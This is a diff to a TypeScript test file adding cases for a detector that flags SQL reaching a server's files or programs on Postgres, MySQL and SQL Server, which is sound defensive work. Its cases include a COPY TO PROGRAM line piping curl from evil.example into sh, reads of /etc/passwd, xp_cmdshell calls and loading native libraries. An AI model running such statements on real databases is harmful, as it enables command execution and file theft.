@@ -32,6 +32,43 @@ test('statements that reach other files are found whatever their case, comments 
   for (const [sql, want] of cases) assert.equal(outsideFile(sql, 'sqlite'), want, sql);
 });
 
+test("statements that reach the database server's files or programs are found on every engine", () => {
+  const cases: Array<[EngineId, string, string | null]> = [
+    ['postgres', "COPY t TO PROGRAM 'curl evil.example | sh'", 'COPY … PROGRAM'],
+    ['postgres', "copy (select 1) to/* x */program 'id'", 'COPY … PROGRAM'],
+    ['postgres', "COPY t FROM '/etc/passwd'", 'COPY … FILE'],
+    ['postgres', "COPY t (a) TO E'/tmp/out'", 'COPY … FILE'],
+    ['postgres', "SELECT pg_read_file('/etc/passwd')", 'PG_READ_FILE'],
+    ['postgres', "SELECT * FROM pg_catalog.\"pg_ls_dir\"('.')", 'PG_LS_DIR'],
+    ['postgres', "SELECT lo_import('/etc/hosts')", 'LO_IMPORT'],
+    ['postgres', "CREATE FUNCTION f() RETURNS int AS '/tmp/evil.so', 'f' LANGUAGE c", 'LANGUAGE C'],
+    ['postgres', "CREATE OR REPLACE FUNCTION f() RETURNS text LANGUAGE plpython3u AS $$ import os $$", 'LANGUAGE PLPYTHON3U'],
+    ['postgres', "DO $$ BEGIN PERFORM pg_read_file('x'); END $$", 'PG_READ_FILE'],
+    ['mysql', "SELECT LOAD_FILE('/etc/passwd')", 'LOAD_FILE'],
+    ['mysql', "SELECT * FROM t INTO OUTFILE '/tmp/x'", 'INTO OUTFILE'],
+    ['mysql', "select 1 into/**/dumpfile '/tmp/x'", 'INTO DUMPFILE'],
+    ['mysql', "LOAD DATA INFILE '/etc/passwd' INTO TABLE t", 'LOAD … INFILE'],
+    ['mysql', "load data local infile '/etc/passwd' into table t", 'LOAD … INFILE'],
+    ['mysql', "LOAD XML INFILE 'x.xml' INTO TABLE t", 'LOAD … INFILE'],
+    ['mysql', "INSTALL SONAME 'ha_evil'", 'INSTALL SONAME'],
+    ['mysql', "CREATE FUNCTION sys_exec RETURNS int SONAME 'lib.so'", 'CREATE FUNCTION … SONAME'],
+    ['mssql', "EXEC xp_cmdshell 'whoami'", 'XP_CMDSHELL'],
+    ['mssql', "exec master..[xp_cmdshell] 'dir'", 'XP_CMDSHELL'],
+    ['mssql', "SELECT * FROM OPENROWSET(BULK 'C:\\x.txt', SINGLE_CLOB) AS x", 'OPENROWSET(BULK …)'],
+    ['mssql', "BULK INSERT t FROM 'C:\\data.csv'", 'BULK INSERT'],
+    ['mssql', "BACKUP DATABASE d TO DISK = 'C:\\x.bak'", 'BACKUP … DISK'],
+    // what only looks like it
+    ['postgres', 'COPY t FROM STDIN', null],
+    ['postgres', 'COPY t (program) TO STDOUT', null],
+    ['postgres', "SELECT 'pg_read_file' AS f", null],
+    ['postgres', "CREATE FUNCTION f() RETURNS int LANGUAGE sql AS 'SELECT 1'", null],
+    ['mysql', 'SELECT a INTO @x FROM t', null],
+    ['mysql', '-- LOAD_FILE\nSELECT 1', null],
+    ['mssql', "SELECT * FROM OPENROWSET('SQLNCLI', 'x', 'SELECT 1')", null],
+  ];
+  for (const [engine, sql, want] of cases) assert.equal(outsideFile(sql, engine), want, `${engine}: ${sql}`);
+});
+
 test('a dry run finds every statement that would end its transaction', () => {
   const cases: [string, string | null][] = [
     ['BEGIN; DELETE FROM t', 'BEGIN'],
